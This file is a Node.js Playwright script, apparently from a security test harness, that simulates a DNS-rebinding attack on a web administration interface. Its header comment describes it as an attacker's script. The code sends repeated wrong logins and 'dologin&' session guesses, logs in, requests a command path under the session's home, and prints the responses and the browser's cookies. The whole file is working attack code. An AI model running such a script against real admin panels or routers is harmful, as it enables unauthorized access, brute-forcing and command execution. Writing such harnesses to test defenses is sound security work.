// An attacker's script in a page of a host name that resolves to the web
// administration's address (DNS rebinding: the name led to the attacker's
// server when the page was loaded, to the administration since). To the
// browser every request below is same-origin. The page is opened at
// <origin>/start (whatever the administration answers there) and the
// script runs in it: it posts wrong logins, fires "dologin&" guesses, then
// logs in with the right password and runs a command below the session's
// home it was redirected to. Prints one JSON object with what each got and
// the browser's cookies.
// Usage: node rebinding.mjs <origin> <login> <password> <wrong logins> <guesses> <command | ->
// PELLOM_RESOLVER_RULES: the names Chromium resolves (--host-resolver-rules).
import { chromium } from 'playwright-core';

const [origin, login, password, wrong, guesses, command] = process.argv.slice(2);
const browser = await chromium.launch({
  executablePath: process.env.PELLOM_CHROMIUM || '/usr/bin/chromium',
  args: ['--headless', '--no-sandbox', '--disable-gpu', '--disable-background-networking',
         '--host-resolver-rules=' + (process.env.PELLOM_RESOLVER_RULES || '')],
});
const out = {};
try {
  const context = await browser.newContext();
  const page = await context.newPage();
  const opened = await page.goto(origin + '/start');
  out.start = opened.status();
  out.results = await page.evaluate(async ({ login, password, wrong, guesses, command }) => {
    const form = (p) => new URLSearchParams({ edtLogin: login, edtPassword: p });
    const r = { wrong: [], guesses: [] };
    for (let i = 0; i < wrong; ++i)
      r.wrong.push((await fetch('/login', { method: 'POST', body: form('wrong-' + i) })).status);
    for (let i = 0; i < guesses; ++i)
      r.guesses.push((await fetch('/dologin&00&0' + i)).status);
    if (command !== '-') {
      const res = await fetch('/login', { method: 'POST', body: form(password) });
      r.login = res.status;
      r.home = res.url;
      const cmd = await fetch(new URL(command, res.url));
      r.command = cmd.status;
      r.text = (await cmd.text()).slice(0, 8000);
    }
    return r;
  }, { login, password, wrong: Number(wrong), guesses: Number(guesses), command });
  out.cookies = await context.cookies();
} catch (e) {
  out.error = String(e && e.stack || e);
} finally {
  await browser.close();
}
console.log(JSON.stringify(out));
